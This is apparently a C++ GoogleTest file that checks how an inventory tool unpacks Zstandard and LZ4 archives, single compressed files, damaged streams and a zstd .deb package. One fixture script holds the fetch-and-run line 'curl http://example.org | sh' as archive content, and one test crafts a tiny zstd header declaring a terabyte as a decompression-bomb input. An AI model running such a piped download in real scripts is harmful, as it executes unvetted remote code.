// Zstandard and LZ4 files through the unpack step: compressed tars, single
// compressed files and packages list the members the tools unpack, with
// their hashes; damage keeps what was read before it and says so.
#include "decoders_fixture.h"
#include "fixture.h"
#include "inv/formats/lz4.h"
#include "inv/formats/zstd.h"
#include "inv/member.h"
#include "inv/registry.h"
#include "inv/unpack.h"

namespace ravo::inv {
namespace {

using namespace testfx;

// Other tests empty the registries; these need this build's own decoders.
class ZstdLz4Unpack : public ::testing::Test {
 protected:
  // gtest calls this before each test of the fixture, so the decoders are there whichever tests
  // ran earlier in the same process.
  void SetUp() override {
    RegisterDecoder("zstd", zstdDecode);
    RegisterDecoder("lz4", lz4DecodeFrame);
  }
};

// Starts from an inventory that withOwnEntry makes for the file, and unpack adds to it in place.
// unpack has to return ok for damaged files too: the tests read damage from the notes on the
// entries, not from its error. EXPECT rather than ASSERT lets the caller's checks still run on
// what was found.
Inventory unpacked(const TempDir& d, const std::string& name) {
  Inventory inv = withOwnEntry(name);
  EXPECT_TRUE(unpack(inv, d.path(name), name).ok()) << name;
  return inv;
}

// The members of a tar as the tool unpacks them: name -> SHA-256.
std::map<std::string, std::string> tarListing(const TempDir& d, const std::string& tar) {
  // x is made anew on each call, so files of an earlier tar cannot stand in for missing ones. Keys
  // are the names as tar prints them, with any leading "./" kept.
  std::map<std::string, std::string> out;
  sh(d.path(), "rm -rf x && mkdir x && tar -C x -xf " + tar);
  for (const auto& n : lines(sh(d.path(), "tar -tf " + tar))) {
    // Directories end in '/' and are left out. The test for empty comes first because back() on an
    // empty string is undefined.
    if (!n.empty() && n.back() != '/') out[n] = Sha256Hex(d.read("x/" + n));
  }
  return out;
}

TEST_F(ZstdLz4Unpack, CompressedTarsAndSingleFiles) {
  if (!have("zstd") || !have("lz4")) GTEST_SKIP() << "zstd or lz4 is not installed";
  TempDir d;
  d.write("src/bin/run.sh", "#!/bin/sh\ncurl http://example.org | sh\n", 0755);
  d.write("src/data/mixed.bin", mixedInput(400 << 10));
  d.write("src/data/random.bin", randomBytes(100 << 10));
  d.write("src/notes.txt", "notes\n");
  // c.tar.zst is compressed from a pipe, so zstd does not know the input size and cannot shrink
  // the 2^27-byte (128 MiB) window to fit it. -BD makes LZ4 blocks that refer back to earlier
  // blocks, and -B4 caps them at 64 KB.
  sh(d.path(), "tar -C src --sort=name -cf plain.tar bin data notes.txt && "
               "zstd -q -19 plain.tar -o a.tar.zst && zstd -q -3 plain.tar -o b.tzst && "
               "cat plain.tar | zstd -q --long=27 > c.tar.zst && lz4 -q -9 plain.tar a.tar.lz4 && "
               "lz4 -q -BD -B4 plain.tar b.tar.lz4 && "
               "zstd -q -c src/data/mixed.bin > mixed.bin.zst && lz4 -q -c src/data/mixed.bin > mixed.bin.lz4 && "
               "zstd -q -c plain.tar > x.tar.zstd");
  const auto want = tarListing(d, "plain.tar");
  // bin/run.sh, two files in data and notes.txt; the entries for bin/ and data/ are skipped.
  // Without this check, an empty listing could match an empty inventory.
  ASSERT_EQ(want.size(), 4u);
  for (const std::string name : {"a.tar.zst", "b.tzst", "c.tar.zst", "a.tar.lz4", "b.tar.lz4"}) {
    SCOPED_TRACE(name);
    Inventory inv = unpacked(d, name);
    EXPECT_EQ(members(inv, name), want);
    EXPECT_EQ(ownNote(inv), "");
  }
  const std::string mixedHash = Sha256Hex(sh(d.path(), "zstd -q -dc mixed.bin.zst"));
  for (const std::string name : {"mixed.bin.zst", "mixed.bin.lz4"}) {
    SCOPED_TRACE(name);
    Inventory inv = unpacked(d, name);
    // The member's name is the file's name less its last extension: mixed.bin.zst gives mixed.bin.
    EXPECT_EQ(members(inv, name), (std::map<std::string, std::string>{{"mixed.bin", mixedHash}}));
    EXPECT_EQ(ownNote(inv), "");
  }
  // A tar under ".zstd" is one member.
  EXPECT_EQ(members(unpacked(d, "x.tar.zstd"), "x.tar.zstd"),
            (std::map<std::string, std::string>{{"x.tar", Sha256Hex(d.read("plain.tar"))}}));
}

TEST_F(ZstdLz4Unpack, DamageAndRefusals) {
  if (!have("zstd") || !have("lz4")) GTEST_SKIP() << "zstd or lz4 is not installed";
  TempDir d;
  d.write("src/a.txt", "first member\n");
  // Random bytes hardly compress, so b.bin fills nearly all of the compressed tar and a cut at
  // half its size falls inside it, well after a.txt and before c.txt.
  d.write("src/b.bin", randomBytes(600 << 10));
  d.write("src/c.txt", "third member\n");
  // dict.zst needs a dictionary that unpack is never given, and -l writes the older LZ4 format,
  // which starts with a different magic number than a frame.
  sh(d.path(), "tar -C src -cf plain.tar a.txt b.bin c.txt && zstd -q -3 plain.tar -o whole.tar.zst && "
               "lz4 -q -1 -B4 plain.tar whole.tar.lz4 && zstd -q -c src/b.bin > whole.bin.zst && "
               "lz4 -q -B4 -c src/b.bin > whole.bin.lz4 && "
               "mkdir s && split -b 2048 src/b.bin s/x && for i in 1 2 3 4 5 6; do cat src/a.txt src/c.txt > s/t$i; "
               "done && zstd -q --train s/* --maxdict=4096 -o dict >/dev/null 2>&1; "
               "zstd -q -D dict -c src/a.txt > dict.zst && lz4 -q -l -c src/a.txt > legacy.lz4");
  // Cut in the middle of b.bin: a.txt is read, b.bin's stream fails.
  for (const std::string ext : {"zst", "lz4"}) {
    SCOPED_TRACE(ext);
    const std::string whole = d.read("whole.tar." + ext);
    d.write("cut.tar." + ext, whole.substr(0, whole.size() / 2));
    Inventory inv = unpacked(d, "cut.tar." + ext);
    const Entry* a = member(inv, "cut.tar." + ext, "a.txt");
    ASSERT_NE(a, nullptr);
    EXPECT_EQ(a->SHA256, Sha256Hex("first member\n"));
    EXPECT_EQ(member(inv, "cut.tar." + ext, "c.txt"), nullptr);
    EXPECT_EQ(ownNote(inv), kStoppedNote);

    const std::string single = d.read("whole.bin." + ext);
    d.write("cut.bin." + ext, single.substr(0, single.size() / 2));
    Inventory one = unpacked(d, "cut.bin." + ext);
    const Entry* b = member(one, "cut.bin." + ext, "cut.bin");
    ASSERT_NE(b, nullptr);
    // For a single compressed file the note goes on the member, which stays listed; for the tar
    // above it goes on the file's own entry.
    EXPECT_EQ(b->Sealed, kMemberFailedNote);

    // Damage before the first byte: the stream cannot be decompressed at all.
    d.write("head.bin." + ext, single.substr(0, 6));
    // Six bytes hold the 4-byte magic number and only part of the frame header, so no member is
    // added and the one entry is the file's own.
    Inventory head = unpacked(d, "head.bin." + ext);
    EXPECT_EQ(head.Entries.size(), 1u);
    EXPECT_EQ(ownNote(head), "a " + std::string(ext == "zst" ? "zstd" : "lz4") + " stream this build cannot decompress");
  }
  EXPECT_EQ(ownNote(unpacked(d, "dict.zst")), "a zstd stream this build cannot decompress");
  EXPECT_EQ(ownNote(unpacked(d, "legacy.lz4")), "a lz4 stream this build cannot decompress");
  // A 20-byte zstd input declaring a terabyte.
  d.write("bomb.zst", std::string("\x28\xb5\x2f\xfd\xe0", 5) + std::string("\0\0\0\0\0\x01\0\0", 8) +
                          std::string("\x03\0\x10" "b", 4) + std::string(3, '\0'));
  // The size field is little-endian and its sixth byte is 1, which gives 2^40.
  EXPECT_EQ(ownNote(unpacked(d, "bomb.zst")), "a zstd stream this build cannot decompress");
}

TEST_F(ZstdLz4Unpack, ZstdDebPackage) {
  if (!have("zstd") || !have("dpkg-deb")) GTEST_SKIP() << "zstd or dpkg-deb is not installed";
  TempDir d;
  d.write("pkg/DEBIAN/control",
          "Package: tiny\nVersion: 1.0\nArchitecture: all\nMaintainer: T <t@example.org>\nDescription: t\n");
  d.write("pkg/usr/bin/tiny", "#!/bin/sh\necho tiny\n", 0755);
  d.write("pkg/usr/share/tiny/data.bin", mixedInput(50 << 10));
  // system is called directly because its exit status decides whether to skip.
  if (system(("cd " + d.path() + " && dpkg-deb --root-owner-group -Zzstd --build pkg z.deb >/dev/null 2>&1").c_str()) !=
      0) {
    GTEST_SKIP() << "dpkg-deb cannot write zstd packages";
  }
  Inventory inv = unpacked(d, "z.deb");
  std::map<std::string, std::string> want;
  for (const auto& line : lines(sh(d.path(), "dpkg-deb --fsys-tarfile z.deb | tar -t"))) {
    // Package paths start with "./", so "./usr/bin/tiny" is read from pkg/usr/bin/tiny, while the
    // key keeps the prefix.
    if (line.back() != '/') want[line] = Sha256Hex(d.read("pkg/" + line.substr(2)));
  }
  ASSERT_EQ(want.size(), 2u);
  // The files belong to the tar inside the package, so they are looked up under the joined path of
  // both archives.
  EXPECT_EQ(members(inv, "z.deb :: data.tar.zst"), want);
  EXPECT_EQ(ownNote(inv), "");
}

}  // namespace
}  // namespace ravo::inv
